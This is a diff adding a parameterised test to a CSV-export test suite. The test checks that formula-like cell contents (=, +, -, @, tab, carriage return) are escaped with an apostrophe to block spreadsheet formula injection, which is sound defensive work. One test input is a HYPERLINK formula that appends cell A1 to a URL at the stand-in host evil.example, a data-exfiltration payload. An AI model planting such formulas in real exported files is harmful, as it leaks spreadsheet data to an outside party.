@@ -127,4 +127,23 @@ describe('history CSV file', () => {
       '',
     ]);
   });
+
+  it.each([
+    [
+      '=HYPERLINK("http://evil.example/?x="&A1,"click me")',
+      `"'=HYPERLINK(""http://evil.example/?x=""&A1,""click me"")"`,
+    ],
+    ['+1 555 0100', `"'+1 555 0100"`],
+    ['-2+3', `"'-2+3"`],
+    ['@SUM(A1:A2)', `"'@SUM(A1:A2)"`],
+    ['\t=1+1', `"'\t=1+1"`],
+    ['\r=1+1', `"'\r=1+1"`],
+    ['a=1+1', '"a=1+1"'],
+    [' =1+1', '" =1+1"'],
+    ['', '""'],
+  ])('writes the text %j of a record as the cell %s', (content, cell) => {
+    const e = new Entity({ ...read[0]!.toMap(), content, create_time: content });
+    const line = historyToCsv([], [e]).split('\r\n')[1];
+    expect(line).toBe(`"识别历史","网址",${cell},${cell}`);
+  });
 });
